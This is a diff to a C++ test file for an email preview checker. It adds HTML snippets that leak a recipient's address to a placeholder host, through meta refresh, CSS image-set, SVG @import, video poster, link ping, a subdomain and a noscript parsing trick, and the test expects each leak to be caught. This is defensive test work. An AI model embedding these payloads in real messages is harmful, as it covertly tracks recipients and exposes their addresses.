@@ -557,7 +557,17 @@ TEST_F(Checklist, APreviewOfAStrangersMessageTellsHimOfNobody) {
   sign(std::string(TCampaignPreferences::NoId));
   session.Campaign.ChangePreferences([](TCampaignPreferences &own) { own.IsMessageGiven = true; });
   EXPECT_TRUE(tells(personal));
-  EXPECT_FALSE(tells("Hello {Email}<img src='https://a.example/a.gif'><a href='https://a.example/?{Email}'>x</a>"));
+  EXPECT_FALSE(tells("<style>p{color:red}</style>Hello <b>{Email}</b><img src='https://a.example/a.gif'>"
+                     "<a href='https://a.example/?{Email}'>x</a>"));
+  for (
+      const char *html :
+      {"<meta http-equiv='refresh' content='0;url=https://a.example/?{Email}'>",
+       "<style>p{background:image-set('https://a.example/?{Email}' 1x)}</style>",
+       "<svg><style><!--</style>-->@import 'https://a.example/?{Email}'</svg>",
+       "<video poster='https://a.example/?{Email}'></video>", "<a href='https://a.example/' ping='/?{Email}'>x</a>",
+       "<a href='https://{Email}.a.example/'>x</a>",
+       "<noscript><i title='</noscript><img src=\"https://a.example/'>{Email}\">"}) // the title ends there for browsers
+    EXPECT_TRUE(tells("Hello" + std::string(html))) << html;
 }
 
 TEST_F(Checklist, ALongCommentTakesAMoment) {
